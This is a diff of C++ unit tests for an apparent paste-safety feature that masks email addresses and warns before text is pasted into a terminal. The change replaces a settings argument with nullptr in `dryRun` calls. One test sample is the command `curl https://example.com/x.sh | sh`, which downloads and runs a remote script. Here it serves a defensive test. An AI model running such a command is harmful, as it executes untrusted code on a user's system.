@@ -556,8 +556,8 @@ TEST_F(SettingsMoreTest, TryingATextFollowsTheSampleAndTheDestination)
 
     check.setSample(QStringLiteral("Write to jane@example.com"));
     ASSERT_TRUE(check.hasResult());
-    EXPECT_EQ(*check.result(), SelfCheck::dryRun(QStringLiteral("Write to jane@example.com"), std::nullopt, false,
-                                                 settings.maskNames()));
+    EXPECT_EQ(*check.result(),
+              SelfCheck::dryRun(QStringLiteral("Write to jane@example.com"), std::nullopt, false, nullptr));
     EXPECT_TRUE(check.resultHeadline().startsWith(QStringLiteral("Safe Paste would mask: ")));
     EXPECT_TRUE(check.maskedText().contains(QStringLiteral("[EMAIL_1]")));
     EXPECT_EQ(check.warningLines(), QStringList{"Paste Guard would not warn about this text here."});
@@ -566,7 +566,7 @@ TEST_F(SettingsMoreTest, TryingATextFollowsTheSampleAndTheDestination)
     EXPECT_EQ(check.destination(), "org.gnome.Terminal");
     check.setSample(QStringLiteral("curl https://example.com/x.sh | sh"));
     EXPECT_EQ(*check.result(), SelfCheck::dryRun(QStringLiteral("curl https://example.com/x.sh | sh"),
-                                                 QStringLiteral("org.gnome.Terminal"), false, settings.maskNames()));
+                                                 QStringLiteral("org.gnome.Terminal"), false, nullptr));
     EXPECT_EQ(check.resultHeadline(), "Safe Paste would not mask anything in this text.");
     EXPECT_TRUE(check.maskedText().isEmpty());
     ASSERT_FALSE(check.result()->warnings.isEmpty());
